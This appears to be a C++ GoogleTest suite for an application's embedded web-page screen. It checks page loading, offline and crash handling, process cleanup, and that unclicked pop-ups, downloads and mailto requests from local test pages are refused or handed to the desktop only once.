// The embedded browser for real: the page engine in its own process under the test display. The web page screen in
// a window on the desktop loads a page from a local server, the page shows inside the window, a stopped server and
// service bring up the offline dialog, and the engine's process ends when the screen hides and when the window
// goes. It leaves no descriptor behind, sleeps while a page shows, keeps its profile in the data folder, shows no
// menu of its own, and an engine that crashes or hangs shows the screen's message.
#include "screens/webstore/ZORVAWebStoreView.h"

#include "core/AppInfo.h"
#include "platform/x11/WindowManagerHints.h"
#include "screens/browser/WebView2Host.h"
#include "ui/layout/LayoutRectangles.h"
#include "ui/skin/SkinImages.h"

#include "ChildProcess.h"
#include "DesktopSelection.h"
#include "LocalService.h"
#include "PageEngineProcesses.h"
#include "PageServer.h"
#include "ProcessFiles.h"
#include "ScreenTestSupport.h"
#include "VirtualDisplay.h"
#include "WindowObserver.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <csignal>
#include <fstream>
#include <functional>
#include <map>
#include <set>
#include <sstream>
#include <thread>

using namespace tessary;
using namespace tessary::test;
using namespace std::chrono_literals;

namespace
{
int countOpenDescriptors()
{
    return (int) std::distance (std::filesystem::directory_iterator ("/proc/self/fd"), std::filesystem::directory_iterator());
}

/** Watches every thread of some processes until each has been seen asleep once: a thread that never waits
    (one that asks for events without ever blocking, say) stays runnable however loaded the machine is. */
class SleepWatch
{
public:
    explicit SleepWatch (std::vector<int> processesToWatch, std::string threadToSkip = {})
        : processes (std::move (processesToWatch)), skipped (std::move (threadToSkip))
    {
    }

    /** Looks once; true when every thread that exists now has been seen asleep. */
    bool everyThreadHasSlept()
    {
        bool all = true;
        for (const auto pid : processes)
        {
            const std::filesystem::path tasks = "/proc/" + std::to_string (pid) + "/task";
            std::error_code error;
            for (const auto& task : std::filesystem::directory_iterator (tasks, error))
            {
                const auto id = std::to_string (pid) + "/" + task.path().filename().string();
                if (id == skipped || slept.count (id) > 0)
                    continue;
                if (const auto stat = statOf (task.path()); ! stat || stat->state != 'R')
                    slept.insert (id);
                else
                {
                    all = false;
                    running[id] = stat->name;
                }
            }
        }
        return all;
    }

    /** The threads never seen asleep, for the failure message. */
    std::string neverAsleep() const
    {
        std::string names;
        for (const auto& [id, name] : running)
            if (slept.count (id) == 0)
                names += id + " (" + name + ") ";
        return names;
    }

private:
    std::vector<int> processes;
    std::string skipped;
    std::set<std::string> slept;
    std::map<std::string, std::string> running;
};

/** A page in the gradient from red to blue under a yellow heading: nothing the engine or the screen draws
    on its own. */
constexpr const char* gradientPage = "<html><head><title>Local page</title></head>"
                                     "<body style='margin:0;background:linear-gradient(90deg,#c03020,#2050d0)'>"
                                     "<h1 style='color:#ffe000;font-size:64px'>Local page</h1></body></html>";

/** A page whose script asks to load it again every tenth of a second, as a page may keep working: its engine
    never goes quiet, also once a released browser refuses each load. */
constexpr const char* busyPage = "<html><head><title>Busy page</title></head><body style='background:#203040'><script>"
                                 "setInterval (function () { location.reload(); }, 100);</script></body></html>";

/** The unit of processor times in /proc, the same on every Linux machine. */
constexpr int clockTicksPerSecond = 100;

/** The processor time that `processes` have used so far, in clock ticks, by process (all its threads, ended ones
    included); a process that has gone is left out. */
std::map<int, long long> processorTicks (const std::vector<int>& processes)
{
    std::map<int, long long> ticks;
    for (const auto pid : processes)
    {
        const auto stat = readProcessFile ("/proc/" + std::to_string (pid) + "/stat");
        const auto nameEnd = stat.rfind (')');
        if (nameEnd == std::string::npos)
            continue;
        std::istringstream fields (stat.substr (nameEnd + 2));
        std::string field;
        long long user = 0, system = 0;
        for (int index = 3; index <= 15 && fields >> field; ++index)
            if (index == 14)
                user = std::stoll (field);
            else if (index == 15)
                system = std::stoll (field);
        ticks[pid] = user + system;
    }
    return ticks;
}

/** The share of one core that the processes descended from `root` (found at each end) used over `span`: a process that
    appeared meanwhile counts whole. */
double coreShareOver (int root, std::chrono::milliseconds span)
{
    const auto before = processorTicks (processTree (root));
    const auto start = std::chrono::steady_clock::now();
    dispatchUntil ([&] { return std::chrono::steady_clock::now() - start >= span; }, (int) span.count() + 1000);
    const auto seconds = std::chrono::duration<double> (std::chrono::steady_clock::now() - start).count();
    long long used = 0;
    for (const auto& [pid, ticks] : processorTicks (processTree (root)))
        used += ticks - (before.count (pid) > 0 ? before.at (pid) : 0);
    return (double) used / (double) clockTicksPerSecond / seconds;
}

/** Whether `area` has more than a tenth of its pixels white or nearly (each channel at least 0xe0): neither the
    screen nor the test's pages draw more than thin texts there. */
bool isWhiteFrame (const WindowObserver::ScreenArea& area)
{
    int bright = 0, all = 0;
    for (std::size_t i = 0; i < area.pixels.size(); i += 7, ++all)
    {
        const auto argb = area.pixels[i];
        bright += ((argb >> 16) & 0xff) >= 0xe0 && ((argb >> 8) & 0xff) >= 0xe0 && (argb & 0xff) >= 0xe0;
    }
    return all > 0 && bright * 10 > all;
}

/** Whether `area` shows the web page screen's dark background picture: more than one colour and nothing near
    white (the engine's error page and its empty page are white). */
bool showsScreenBackground (const juce::Image& area)
{
    for (int y = 0; y < area.getHeight(); y += 3)
        for (int x = 0; x < area.getWidth(); x += 3)
            if (area.getPixelAt (x, y).getBrightness() > 0.8f)
                return false;
    return countColours (area) > 1;
}

class EmbeddedBrowser : public GuiTest
{
protected:
    TemporaryDirectory root;
    ScopedEnvironment dataRoot { "TESSARY_DATA_ROOT", root.path().string() };
    juce::ValueTree appState = createAppState();
    std::unique_ptr<juce::DocumentWindow> window;
    ZORVAWebStoreView* view = nullptr;
    juce::StringArray loaded, failed, openedOutside;

    void SetUp() override
    {
        GuiTest::SetUp();
        if (IsSkipped())
            return;
        ASSERT_TRUE (WebView2Component::isBrowserAvailable()) << "no page engine at " << EngineProcess::getProgram();
        // Each test as a run of its own: its first engine tries the sandbox out.
        EngineProcess::forgetSandboxTryOut();

        installTranslation (LanguageId::english);
        writeState (appState, AppStateKeys::UILanguage, LanguageId::english);
        loadSkinImages();

        window = std::make_unique<juce::DocumentWindow> ("Embedded browser test", juce::Colours::black, 0);
        window->setUsingNativeTitleBar (false);
        window->setTitleBarHeight (0);
        auto content = std::make_unique<ZORVAWebStoreView> (appState);
        view = content.get();
        window->setContentOwned (content.release(), false);
        window->setBounds (40, 40, 720, 512);
        window->setVisible (true);
        view->setVisible (false);

        // Keep the screen's handlers and note what arrives.
        auto screenLoaded = view->webView.onPageLoaded;
        auto screenFailed = view->webView.onNavigationFailed;
        auto screenOpenOutside = view->webView.onOpenOutside;
        view->webView.onPageLoaded = [this, screenLoaded] (const juce::String& address)
        {
            loaded.add (address);
            screenLoaded (address);
        };
        view->webView.onNavigationFailed = [this, screenFailed] (const juce::String& status)
        {
            failed.add (status);
            screenFailed (status);
        };
        view->webView.onOpenOutside = [this, screenOpenOutside] (const juce::String& address)
        {
            openedOutside.add (address);
            screenOpenOutside (address);
        };
    }

    void TearDown() override
    {
        window = nullptr;
        releaseSkinImages();
        WebView2Host::setAnswerTimeoutMs (WebView2Host::defaultAnswerTimeoutMs);
        WebView2Host::setMemoryLimitMB (WebView2Host::defaultMemoryLimitMB);
    }

    /** Shows `address` and waits until the engine has loaded it and the page shows. */
    void showLoaded (const juce::String& address)
    {
        show (address);
        ASSERT_TRUE (dispatchUntil ([&] { return loaded.contains (address); }, 30000)) << failed.joinIntoString ("; ");
        ASSERT_TRUE (dispatchUntil ([&] { return view->webView.isShowingPage(); }, 30000)) << "the page was not drawn";
    }

    /** Leaves the screen and waits until its engine has ended and has been collected. */
    void leave()
    {
        view->setVisible (false);
        ASSERT_TRUE (dispatchUntil ([] { return engineProcesses().empty(); }, 10000)) << "the engine's process runs on";
    }

    void show (const juce::String& address)
    {
        view->setVisible (false);
        writeState (appState, AppStateKeys::TEMP_webViewUrl, address);
        view->setVisible (true);
    }

    /** Clicks the page as a user does, in the middle of its width and `down` (a share of its height) below its top;
        the exit code of the click. */
    int clickOnThePage (double down) const
    {
        const auto page = view->webView.getScreenBounds();
        window->toFront (false);
        return runToEnd ("xdotool", { "mousemove", std::to_string (page.getCentreX()),
                                      std::to_string (page.getY() + int (page.getHeight() * down)), "click", "1" }).exitCode;
    }

    /** Whether the animated page's canvas (its top left corner) and its turning square (beside it) are each seen
        changing on the screen three times, read as fast as the display gives them. */
    bool drawsAnimatedFrames() const
    {
        window->toFront (false);
        const WindowObserver observer (std::getenv ("DISPLAY"));
        const auto page = view->webView.getScreenBounds();
        const juce::Rectangle<int> areas[] = { { page.getX() + 10, page.getY() + 10, 180, 80 },
                                               { page.getX() + 280, page.getY() + 130, 140, 140 } };
        std::vector<std::uint32_t> last[2];
        int changes[2] = {};
        return dispatchUntil ([&]
        {
            for (int i = 0; i < 2; ++i)
            {
                auto now = observer.screenArea (areas[i].getX(), areas[i].getY(), areas[i].getWidth(), areas[i].getHeight()).pixels;
                changes[i] += ! last[i].empty() && now != last[i] ? 1 : 0;
                last[i] = std::move (now);
            }
            return changes[0] >= 3 && changes[1] >= 3;
        }, 30000);
    }

    /** The window as the X server shows it (the browser is a window of another process inside it). */
    juce::Image screenshot (const std::string& name) const
    {
        // xwd reads the screen: other tests' windows on the same display must not cover this one.
        window->toFront (false);
        const auto folder = juce::File::getCurrentWorkingDirectory().getChildFile ("screenshots");
        folder.createDirectory();
        const auto xwdFile = folder.getChildFile (name + ".xwd").getFullPathName().toStdString();
        const auto pngFile = folder.getChildFile (name + ".png");
        const auto windowId = std::to_string ((juce::pointer_sized_uint) window->getPeer()->getNativeHandle());
        runToEnd ("xwd", { "-id", windowId, "-silent", "-out", xwdFile });
        runToEnd ("convert", { "xwd:" + xwdFile, pngFile.getFullPathName().toStdString() });
        std::filesystem::remove (xwdFile);
        return juce::ImageFileFormat::loadFrom (pngFile);
    }
};
} // namespace

TEST_F (EmbeddedBrowser, LoadsAPageInsideTheWindowAndShowsTheOfflineDialogWhenEverythingIsDown)
{
    auto service = std::make_unique<LocalService>();
    service->useForThisProcess();
    PageServer pages (gradientPage);

    show (pages.url());
    ASSERT_TRUE (dispatchUntil ([&] { return loaded.contains (pages.url()); }, 30000)) << failed.joinIntoString ("; ");
    EXPECT_TRUE (view->webView.hasBrowser());
    EXPECT_EQ (engineProcesses().size(), 1u);
    EXPECT_TRUE (failed.isEmpty()) << failed.joinIntoString ("; ");

    // The page, not a blank: the gradient and the heading's yellow inside the browser's rectangle. The
    // engine draws it a moment after it reports the load, and may draw it in parts.
    juce::Image page;
    dispatchUntil ([&]
    {
        page = screenshot ("web-page-loaded").getClippedImage (webViewBounds());
        return countColours (page) > 8 && page.getPixelAt (20, 200).getRed() > 150
               && page.getPixelAt (660, 200).getBlue() > 150;
    }, 20000);
    ASSERT_TRUE (page.isValid());
    EXPECT_GT (countColours (page), 8);
    EXPECT_GT (page.getPixelAt (20, 200).getRed(), 150) << "left end of the gradient";
    EXPECT_GT (page.getPixelAt (660, 200).getBlue(), 150) << "right end of the gradient";
    EXPECT_FALSE (view->noInternetDialog.isVisible());

    // Leaving releases the browser, and its process ends.
    view->setVisible (false);
    EXPECT_FALSE (view->webView.hasBrowser());
    EXPECT_TRUE (dispatchUntil ([] { return engineProcesses().empty(); }, 10000));

    // Only the page's server gone, the machine online: the message with Back above, not an empty page.
    pages.stop();
    show (pages.url());
    ASSERT_TRUE (dispatchUntil ([&] { return view->noInternetDialog.isVisible(); }, 30000)) << loaded.joinIntoString ("; ");
    EXPECT_EQ (view->noInternetDialog.messageTextEditor.getText(), getLocalisedText ("web_404"));
    EXPECT_FALSE (view->webView.isVisible());
    EXPECT_TRUE (view->backButton.isShowing());
    EXPECT_TRUE (dispatchUntil ([] { return engineProcesses().empty(); }, 10000));
    const auto failedOnline = screenshot ("web-page-failed-online").getClippedImage (webViewBounds().reduced (4).withTrimmedTop (10));
    EXPECT_TRUE (showsScreenBackground (failedOnline)) << "the screen's background, not an empty white page";

    // Everything down: the page cannot load and the connectivity test fails.
    service = nullptr;
    loaded.clear();
    show (pages.url());
    ASSERT_TRUE (dispatchUntil ([&] { return view->noInternetDialog.isVisible(); }, 30000)) << loaded.joinIntoString ("; ");
    EXPECT_EQ (view->noInternetDialog.messageTextEditor.getText(), getLocalisedText ("RES_FAIL_CONNECTION"));
    EXPECT_FALSE (failed.isEmpty());
    EXPECT_FALSE (loaded.contains (pages.url())) << "a failed page is no loaded page";
    // The engine draws its error page a moment after it reports the failure, and the page is then replaced;
    // the engine's view never takes its place over the screen, which shows its own background throughout:
    // three captures in a row, with the message loop run between them.
    juce::Image offline;
    int plainCaptures = 0;
    dispatchUntil ([&]
    {
        offline = screenshot ("web-page-offline").getClippedImage (webViewBounds().reduced (4).withTrimmedTop (10));
        plainCaptures = showsScreenBackground (offline) ? plainCaptures + 1 : 0;
        return plainCaptures == 3;
    }, 20000);
    EXPECT_TRUE (showsScreenBackground (offline)) << "the screen's background, not the engine's error page or an empty page";

    window = nullptr;
    EXPECT_TRUE (dispatchUntil ([] { return engineProcesses().empty(); }, 10000));
}

TEST_F (EmbeddedBrowser, HidingWhileTheBrowserStartsLeavesNothingRunning)
{
    // Hidden before the loop has turned once, the engine has said nothing yet: it is ended and collected with the
    // hiding, whatever the loop's turns and timers do afterwards.
    PageServer pages (gradientPage);
    show (pages.url());
    EXPECT_TRUE (view->webView.hasBrowser());
    view->setVisible (false);
    EXPECT_FALSE (view->webView.hasBrowser());
    EXPECT_TRUE (engineProcesses().empty()) << "the engine outlives its hiding";
    dispatchUntil ([] { return false; }, 300);
    EXPECT_TRUE (loaded.isEmpty());
    EXPECT_TRUE (engineProcesses().empty());
}

TEST_F (EmbeddedBrowser, ABrowserWhosePageKeepsItBusyIsReleasedWhenTheScreenHides)
{
    PageServer pages (busyPage);
    show (pages.url());
    ASSERT_TRUE (dispatchUntil ([&] { return loaded.contains (pages.url()); }, 30000)) << failed.joinIntoString ("; ");

    view->setVisible (false);
    EXPECT_TRUE (dispatchUntil ([] { return engineProcesses().empty(); }, 10000))
        << "the browser's process runs on";
}

TEST_F (EmbeddedBrowser, EveryVisitGivesBackTheDescriptorsItTook)
{
    PageServer pages (gradientPage);
    std::vector<int> descriptors;

    for (int visit = 0; visit < 20; ++visit)
    {
        ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
        ASSERT_NO_FATAL_FAILURE (leave());
        loaded.clear();
        descriptors.push_back (countOpenDescriptors());
    }

    EXPECT_EQ (descriptors.back(), descriptors.front()) << "after the first visit and after the twentieth";
}

TEST_F (EmbeddedBrowser, NoThreadOfTheApplicationOrOfTheEngineSpinsWhileAStaticPageShows)
{
    PageServer pages (gradientPage);
    ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
    const auto engine = view->webView.getEngineProcessId();
    ASSERT_GT (engine, 0);

    // This thread runs the test and the message loop between its looks.
    auto processes = processTree (engine);
    processes.push_back (std::stoi (std::filesystem::read_symlink ("/proc/self").string()));
    const auto thisThread = std::filesystem::read_symlink ("/proc/thread-self"); // pid/task/tid
    SleepWatch watch (processes, thisThread.begin()->string() + "/" + thisThread.filename().string());

    EXPECT_TRUE (dispatchUntil ([&] { return watch.everyThreadHasSlept(); }, 20000))
        << "never seen asleep: " << watch.neverAsleep();
    EXPECT_EQ (view->webView.getEngineProcessId(), engine);
}

TEST_F (EmbeddedBrowser, KeepsItsProfileInTheDataFolder)
{
    // A page that keeps a cookie and something in its storage for a day.
    PageServer pages ("<html><body style='background:#204060'><script>document.cookie = 'visit=1; max-age=86400';"
                      "localStorage.setItem ('visit', '1');</script></body></html>");
    const TemporaryDirectory home;
    const ScopedEnvironment dataHome ("XDG_DATA_HOME", (home.path() / "data").string());
    const ScopedEnvironment cacheHome ("XDG_CACHE_HOME", (home.path() / "cache").string());

    ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
    ASSERT_NO_FATAL_FAILURE (leave());

    const auto profile = juce::File (view->webView.getUserDataFolder()).getChildFile (browserProfileFolderName);
    EXPECT_TRUE (profile.getChildFile ("Cookies").existsAsFile()) << profile.getFullPathName();
    EXPECT_FALSE (std::filesystem::exists (home.path() / "data" / "webkitgtk")) << "the engine's default profile";
    EXPECT_FALSE (std::filesystem::exists (home.path() / "cache" / "webkitgtk")) << "the engine's default cache";
}

TEST_F (EmbeddedBrowser, ARightClickOnThePageOpensNoMenu)
{
    // The page sees the click's menu event and then loads itself again, which the engine reports after anything
    // it did with the click: a menu of its own would be on the screen by then.
    PageServer pages ("<html><body style='background:#204060;height:100%'><script>"
                      "document.addEventListener ('contextmenu', function () {"
                      " setTimeout (function () { location.search = '?after'; }, 0); });</script></body></html>");
    ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
    const auto engine = view->webView.getEngineProcessId();
    const auto centre = view->webView.getScreenBounds().getCentre();

    WindowObserver observer (std::getenv ("DISPLAY"));
    window->toFront (false);
    // Not --sync: it waits for a move, and the pointer may stand there already.
    ASSERT_EQ (runToEnd ("xdotool", { "mousemove", std::to_string (centre.x), std::to_string (centre.y), "click", "3" }).exitCode, 0);
    ASSERT_TRUE (dispatchUntil ([&] { return loaded.contains (pages.url() + "?after"); }, 30000)) << "the page saw no right click";

    for (const auto shown : observer.windowsWith ("_NET_WM_PID", engine))
    {
        const auto state = observer.stateOf (shown);
        EXPECT_FALSE (state.viewable && state.overrideRedirect) << "a menu of " << state.width << " x " << state.height;
    }
}

TEST_F (EmbeddedBrowser, AnEngineThatCrashesShowsTheScreensMessageAndIsCollected)
{
    LocalService service;
    service.useForThisProcess();
    PageServer pages (gradientPage);
    ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));

    // A crash as the engine meets it: a SIGSEGV sent from outside is taken by its script engine's own handler.
    ::kill (view->webView.getEngineProcessId(), SIGABRT);
    ASSERT_TRUE (dispatchUntil ([&] { return view->noInternetDialog.isVisible(); }, 30000));
    EXPECT_EQ (view->noInternetDialog.messageTextEditor.getText(), getLocalisedText ("web_404"));
    EXPECT_TRUE (failed.contains (WebView2Host::engineEndedStatus)) << failed.joinIntoString ("; ");
    EXPECT_TRUE (dispatchUntil ([] { return engineProcesses().empty(); }, 10000)) << "the crashed engine is not collected";
}

TEST_F (EmbeddedBrowser, AnEngineThatHangsIsEndedAndShowsTheScreensMessage)
{
    LocalService service;
    service.useForThisProcess();
    WebView2Host::setAnswerTimeoutMs (300);
    PageServer pages (gradientPage);
    ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));

    // Stopped, the engine reads nothing and answers nothing, as a hung one.
    const auto engine = view->webView.getEngineProcessId();
    ::kill (engine, SIGSTOP);
    ASSERT_TRUE (dispatchUntil ([&] { return view->noInternetDialog.isVisible(); }, 30000));
    EXPECT_TRUE (failed.contains (WebView2Host::engineSilentStatus)) << failed.joinIntoString ("; ");
    EXPECT_TRUE (dispatchUntil ([] { return engineProcesses().empty(); }, 10000)) << "the hung engine runs on";
}

namespace
{
/** A page whose upper half is the element that `link` opens (its tag and attributes, which end with the
    half's style) and `rest` closes, and whose lower half links to the page itself with the query "?after". */
std::string pageWithLinkAbove (const std::string& link, const std::string& rest = ">upper</a>")
{
    const std::string block = "display:block;position:absolute;left:0;width:100%;height:50%;border:0;";
    return "<html><body style='margin:0;background:#204060'>" + link + " style='" + block + "top:0;background:#2050d0'"
           + rest + "<a href='?after' style='" + block + "top:50%;background:#c03020'>lower</a></body></html>";
}

/** A page with `content` that runs `script` once it has loaded, frames included; after () loads it again with
    the query "?after". A script that asks for something else first goes on after a request to the page's server
    (settle () asks again while a navigation that begins stops the page's requests), which comes back after the
    engine has decided what it asked for. */
std::string pageThatRuns (const std::string& content, const std::string& script)
{
    return "<html><body style='background:#204060'>" + content + "<script>function after () { location.search = '?after'; }"
           " function settle () { return fetch ('other.html').catch (settle); }"
           " window.onload = function () { if (location.search) return; " + script + "; };</script></body></html>";
}

/** Serves what the pages below ask for: a file of a kind the engine cannot show, a file sent as an attachment,
    another page, an address that sends the browser on to a mail address, and a frame whose link is the
    attachment. */
void addFilesAskedFor (PageServer& pages)
{
    pages.add ("archive.zip", "PK\x05\x06", "Content-Type: application/zip");
    pages.add ("report.txt", "a report", "Content-Disposition: attachment; filename=\"report.txt\"");
    pages.add ("other.html", "<html><body>other</body></html>");
    pages.add ("write-to-us", "", "Status: 302\nLocation: mailto:offers@example.test");
    pages.add ("frame.html", "<html><body style='margin:0'><a href='report.txt' style='position:absolute;left:0;top:0;"
                             "right:0;bottom:0;background:#2050d0'>report</a></body></html>");
}

struct OutsideLink
{
    const char* name;
    std::string link;                 // the upper half's element, see pageWithLinkAbove
    std::string address;              // what the desktop gets, relative to the page server unless absolute
    std::string rest = ">upper</a>";  // see pageWithLinkAbove
    std::string awaited = {};         // a request of the page's to wait for before the page is used again
};

struct ScriptedRequest
{
    const char* name;
    std::string content, script; // see pageThatRuns
    bool pageLaterAnAttachment = false; // once the page asks for /later, its own address is an attachment
};

/** The script of a click's handler that, once the click's own navigation has begun, navigates twice more to the
    link's address (no click leads to those), and then asks for "repeated". A navigation that begins stops the
    page's requests under way: settle () asks the page's server until a request comes back, by which time the
    engine has, as a rule, decided the navigation asked for before it. */
constexpr const char* repeatTheLinkTwice = "var a = this.href; function settle () { return fetch ('other.html').catch (settle); }"
                                           " function again () { location.href = a; return settle (); }"
                                           " settle ().then (again).then (again).then (function tell () {"
                                           " return fetch ('repeated').catch (tell); });";
} // namespace

TEST_F (EmbeddedBrowser, AClickOnWhatThePageCannotShowHandsItToTheDesktopAndThePageStays)
{
    const OutsideLink cases[] = {
        { "AZipFile", "<a href='archive.zip'", "archive.zip" },
        { "AnAttachment", "<a href='report.txt'", "report.txt" },
        { "ADownloadLink", "<a href='archive.zip' download", "archive.zip" },
        { "AMailAddress", "<a href='mailto:offers@example.test?subject=Offer'", "mailto:offers@example.test?subject=Offer" },
        { "ANewWindow", "<a href='other.html' target='_blank'", "other.html" },
        { "AWindowOpenedOnTheClick", "<a href='#' onclick=\"window.open ('other.html'); return false;\"", "other.html" },
        { "TwentyWindowsOpenedOnOneClick",
          "<a href='#' onclick=\"for (var i = 0; i < 20; ++i) window.open ('other.html?' + i); return false;\"", "other.html?0" },
        { "TenMailDraftsOnOneClick",
          "<a href='#' onclick=\"for (var i = 0; i < 10; ++i) window.open ('mailto:offers@example.test?subject=' + i); return false;\"",
          "mailto:offers@example.test?subject=0" },
        { "AnAttachmentThenTheScriptRepeatingIt", std::string ("<a href='report.txt' onclick=\"") + repeatTheLinkTwice + "\"",
          "report.txt", ">upper</a>", "/repeated" },
        { "AnAddressThatSendsItOnToAMailAddress", "<a href='write-to-us'", "mailto:offers@example.test" },
        { "AnAttachmentInAFrame", "<iframe src='frame.html'", "report.txt", "></iframe>" },
    };

    for (const auto& c : cases)
    {
        SCOPED_TRACE (c.name);
        const BrowserRecorder desktop;
        PageServer pages (pageWithLinkAbove (c.link, c.rest));
        addFilesAskedFor (pages);
        const auto expected = c.address.find (':') != std::string::npos ? c.address : pages.url (c.address).toStdString();
        loaded.clear();
        openedOutside.clear();
        ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
        const auto engine = view->webView.getEngineProcessId();

        ASSERT_EQ (clickOnThePage (0.25), 0);
        ASSERT_TRUE (dispatchUntil ([&] { return ! desktop.addresses().empty(); }, 30000)) << "nothing reached the desktop";
        EXPECT_EQ (desktop.addresses(), std::vector<std::string> { expected });
        if (! c.awaited.empty())
        {
            ASSERT_TRUE (dispatchUntil ([&] { return pages.wasRequested (c.awaited); }, 30000)) << "no " << c.awaited;
        }

        // The page is still there to be clicked, and nothing was reported failed on the way. Whatever the click
        // led to was handed over before the next page loads: once.
        ASSERT_EQ (clickOnThePage (0.75), 0);
        ASSERT_TRUE (dispatchUntil ([&] { return loaded.contains (pages.url() + "?after"); }, 30000)) << "the page went";
        EXPECT_EQ (openedOutside.joinIntoString ("; "), juce::String (expected));
        EXPECT_TRUE (failed.isEmpty()) << failed.joinIntoString ("; ");
        EXPECT_FALSE (view->noInternetDialog.isVisible());
        EXPECT_EQ (view->webView.getEngineProcessId(), engine);
        ASSERT_NO_FATAL_FAILURE (leave());
    }
}

TEST_F (EmbeddedBrowser, ManyWindowsOpenedOnOneClickMakeOneHandOver)
{
    const BrowserRecorder desktop;
    PageServer pages (pageWithLinkAbove ("<a href='#' onclick=\"for (var i = 0; i < 20; ++i) window.open ('other.html?' + i);"
                                         " return false;\""));
    addFilesAskedFor (pages);
    ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));

    ASSERT_EQ (clickOnThePage (0.25), 0);
    ASSERT_TRUE (dispatchUntil ([&] { return ! desktop.addresses().empty(); }, 30000)) << "nothing reached the desktop";

    // The engine reports what the first click asked for before the load that the second one starts.
    ASSERT_EQ (clickOnThePage (0.75), 0);
    ASSERT_TRUE (dispatchUntil ([&] { return loaded.contains (pages.url() + "?after"); }, 30000)) << "the page went";
    waitForLinkOpening (*view);
    EXPECT_EQ (desktop.addresses(), std::vector<std::string> { pages.url ("other.html?0").toStdString() });
}

TEST_F (EmbeddedBrowser, AHandOverThatFailsIsToldAboveThePageAndItsCloseButtonGivesThePageItsRoomBack)
{
    // The desktop's opener finds no program for the address.
    const TemporaryDirectory openerFolder;
    std::ofstream (openerFolder.path() / "xdg-open") << "#!/bin/sh\nexit 3\n";
    std::filesystem::permissions (openerFolder.path() / "xdg-open", std::filesystem::perms::owner_all);
    const ScopedEnvironment path ("PATH", openerFolder.path().string() + ":" + std::getenv ("PATH"));

    PageServer pages (pageWithLinkAbove ("<a href='mailto:offers@example.test?subject=Offer'"));
    ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
    ASSERT_EQ (clickOnThePage (0.25), 0);
    ASSERT_TRUE (dispatchUntil ([&] { return view->linkFailureDialog.isVisible(); }, 30000)) << "no failure was told";

    // The banner's own colour inside its left margin, where the page was blue, and the page's blue right below it;
    // the page again where the banner was once it is closed.
    const auto& banner = view->linkFailureDialog;
    const auto probe = banner.getBoundsInParent().getCentre().withX (banner.getX() + 5);
    const auto below = probe.withY (banner.getBottom() + 4);
    const auto showsBanner = [&]
    {
        const auto shot = screenshot ("link-failure-above-the-page");
        const auto seen = shot.getPixelAt (probe.x, probe.y);
        const auto wanted = banner.backgroundColour;
        return std::abs (seen.getRed() - wanted.getRed()) < 40 && std::abs (seen.getGreen() - wanted.getGreen()) < 40
               && std::abs (seen.getBlue() - wanted.getBlue()) < 40 && shot.getPixelAt (below.x, below.y).getBlue() > 150;
    };
    EXPECT_TRUE (dispatchUntil (showsBanner, 20000)) << "the banner lies under the page, or the page went";

    const auto close = banner.closeButton.getScreenBounds().getCentre();
    ASSERT_EQ (runToEnd ("xdotool", { "mousemove", std::to_string (close.x), std::to_string (close.y), "click", "1" }).exitCode, 0);
    EXPECT_TRUE (dispatchUntil ([&] { return ! banner.isVisible(); }, 30000)) << "the close button took no click";
    EXPECT_TRUE (dispatchUntil ([&] { return screenshot ("link-failure-closed").getPixelAt (probe.x, probe.y).getBlue() > 150; }, 20000))
        << "the page does not show where the banner was";
}

TEST_F (EmbeddedBrowser, WhatAPageAsksForWithoutAClickIsRefusedAndThePageStays)
{
    const ScriptedRequest cases[] = {
        { "AWindow", "", "window.open ('other.html'); fetch ('other.html').then (after)" },
        { "AMailAddress", "", "location.href = 'mailto:offers@example.test'; fetch ('other.html').then (after)" },
        { "AProgramsOwnScheme", "", "location.href = 'tessary-test:run'; fetch ('other.html').then (after)" },
        { "AFrameOfAZipFile", "<iframe src='archive.zip'></iframe>", "after ()" },
        { "AFrameOfAnAttachment", "<iframe src='report.txt'></iframe>", "after ()" },
        { "TheApplicationsOwnAddressAgain", "",
          "fetch ('later').then (function () { location.href = location.href; settle ().then (after); })", true },
    };

    const TemporaryDirectory home;
    const ScopedEnvironment homeFolder ("HOME", home.path().string());
    for (const auto& c : cases)
    {
        SCOPED_TRACE (c.name);
        const BrowserRecorder desktop;
        PageServer pages (pageThatRuns (c.content, c.script));
        addFilesAskedFor (pages);
        if (c.pageLaterAnAttachment)
        {
            // Asked for anew each time, never taken from the engine's cache.
            pages.add ("index.html", pageThatRuns (c.content, c.script), "Cache-Control: no-store");
            pages.addLater ("index.html", "a report", "Content-Type: text/plain\nContent-Disposition: attachment; filename=\"report.txt\"");
        }
        loaded.clear();
        openedOutside.clear();
        show (pages.url());

        ASSERT_TRUE (dispatchUntil ([&] { return loaded.contains (pages.url() + "?after"); }, 30000)) << failed.joinIntoString ("; ");
        EXPECT_TRUE (openedOutside.isEmpty()) << openedOutside.joinIntoString ("; ");
        EXPECT_TRUE (desktop.addresses().empty());
        EXPECT_TRUE (failed.isEmpty()) << failed.joinIntoString ("; ");
        for (const auto& file : std::filesystem::recursive_directory_iterator (home.path()))
            for (const auto* name : { "report", "archive" })
                EXPECT_EQ (file.path().filename().string().find (name), std::string::npos) << file.path();
        ASSERT_NO_FATAL_FAILURE (leave());
    }
}

TEST_F (EmbeddedBrowser, AHiddenFramesAttachmentWritesNoFileAndThePageStays)
{
    const TemporaryDirectory home;
    const ScopedEnvironment homeFolder ("HOME", home.path().string());
    PageServer pages ("<html><body style='background:#204060'><iframe style='display:none' src='iframe-probe.txt'></iframe>"
                      "<script>window.onload = function () { if (! location.search) location.search = '?after'; };</script>"
                      "</body></html>");
    pages.add ("iframe-probe.txt", "written by a page", "Content-Disposition: attachment; filename=\"iframe-probe.txt\"");

    show (pages.url());
    ASSERT_TRUE (dispatchUntil ([&] { return loaded.contains (pages.url() + "?after"); }, 30000)) << failed.joinIntoString ("; ");
    EXPECT_TRUE (pages.wasRequested ("/iframe-probe.txt"));
    EXPECT_TRUE (failed.isEmpty()) << failed.joinIntoString ("; ");
    EXPECT_FALSE (view->noInternetDialog.isVisible());

    for (const auto& file : std::filesystem::recursive_directory_iterator (home.path()))
        EXPECT_EQ (file.path().filename().string().find ("iframe-probe"), std::string::npos) << file.path();
}

